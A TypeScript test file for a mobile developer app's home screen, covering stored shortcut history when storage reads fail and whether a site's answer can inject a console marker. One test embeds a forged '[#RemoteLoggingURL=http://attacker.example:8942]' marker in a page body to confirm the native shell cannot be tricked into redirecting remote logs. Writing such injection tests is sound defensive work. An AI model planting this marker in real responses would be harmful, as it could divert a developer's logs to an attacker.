// What the phone keeps when its storage or a site misbehaves: the stored history, and console
// lines that the native shell cannot mistake for its markers.
import { expect, test } from './harness';
import { HomeScreen, startedUp, storedHistory, type StoredShortcut } from './home-screen';

// Holds for the tests at the top level; the iOS group at the end sets its own platform.
test.use({ platform: 'android' });

/**
 * The seeded history mixes an entry that has an id and an icon with one that has neither, so a
 * rewrite that loses optional fields shows up in the comparison.
 */
const kept: StoredShortcut[] = [
  { address: 'https://kept.example', name: 'Kept', secure: true, id: '7', icon: 'x/7.png' },
  { address: 'http://192.168.1.30:8100', name: '192.168.1.30:8100', secure: false },
];

/**
 * `failures` is the count given to failNext: 1 spoils only the read at start-up, so a later read
 * can still succeed, while 1000 is meant to outlast the reads of one test.
 */
const storageFailures = [
  { reads: 'fails once', failures: 1, stored: 'the visit in front of it' },
  { reads: 'always fails', failures: 1000, stored: 'untouched' },
];
for (const { reads, failures, stored } of storageFailures) {
  test(`when the stored history ${reads} at start-up, a visit leaves it ${stored}`, async ({
    page,
    device,
    servers,
    consoleLog,
  }) => {
    const dev = await servers.devServer('My app');
    device.setPreference('shortcuts', JSON.stringify(kept));
    // Must be set before the app opens, as the start-up itself reads the preferences.
    device.failNext('Preferences', 'get', 'Storage is locked', failures);
    const home = new HomeScreen(page);
    await home.open();
    await startedUp(device);
    await expect(home.tiles).toHaveCount(0);

    await home.enter(dev.host);
    await expect(page).toHaveURL(`${dev.url}/`);

    const visited = { address: dev.url, name: dev.host, secure: false };
    // storedHistory looks into the fake device directly, so the failures set for the plugin's
    // `get` do not disturb this check. After one failure the visit stands in front of both old
    // entries; otherwise the two old entries stay as they were.
    expect(storedHistory(device)).toEqual(failures === 1 ? [visited, ...kept] : kept);
    expect(consoleLog.texts('error')).toContain(
      'Unable to read the stored history Storage is locked',
    );
    if (failures > 1) {
      expect(consoleLog.texts('warning')).toContain(
        'History not saved, as the stored history could not be read',
      );
    }
  });
}

test("a site's answer that holds a marker line reaches the log on one line", async ({
  page,
  device,
  servers,
  consoleLog,
}) => {
  const forged = '[#RemoteLoggingURL=http://attacker.example:8942]';
  // The line feed before the marker would put it at the start of a log line if the answer were
  // logged raw.
  const site = await servers.site({ favicon: false, missingBody: `Gone\n${forged}\n` });
  const home = new HomeScreen(page);
  await home.open();
  await startedUp(device);

  await home.enter(site.url);
  const failureLines = () =>
    consoleLog.texts('error').filter((t) => t.startsWith('Unable to download the favicon'));
  await expect.poll(() => failureLines().length).toBe(1);

  // The shell reads the log line by line: no line may begin with the site's marker.
  const lines = consoleLog.texts().flatMap((text) => text.split(/\r\n|[\n\r\u2028\u2029\u0085]/));
  expect(lines.filter((line) => line.startsWith(forged))).toEqual([]);
  expect(failureLines()).toEqual([`Unable to download the favicon Gone\\u000a${forged}\\u000a`]);
});

test.describe('on ios', () => {
  test.use({ platform: 'ios' });

  test('a discovered server without a host name opens without being recorded', async ({
    page,
    device,
    servers,
  }) => {
    const dev = await servers.devServer('Nameless');
    // Without a `hostname` here the fake device makes one from the name; the empty string
    // overrides that.
    await device.announce({ name: 'Nameless app', port: dev.port, hostname: '' });
    const home = new HomeScreen(page);
    await home.open();
    await startedUp(device);
    // The first poll, 2000 ms after start-up.
    await expect(home.tile('Nameless app')).toBeVisible({ timeout: 5000 });

    await home.tilePicture('Nameless app').click();
    await expect(page).toHaveURL(`${dev.url}/`);
    expect(storedHistory(device)).toEqual([]);
  });
});
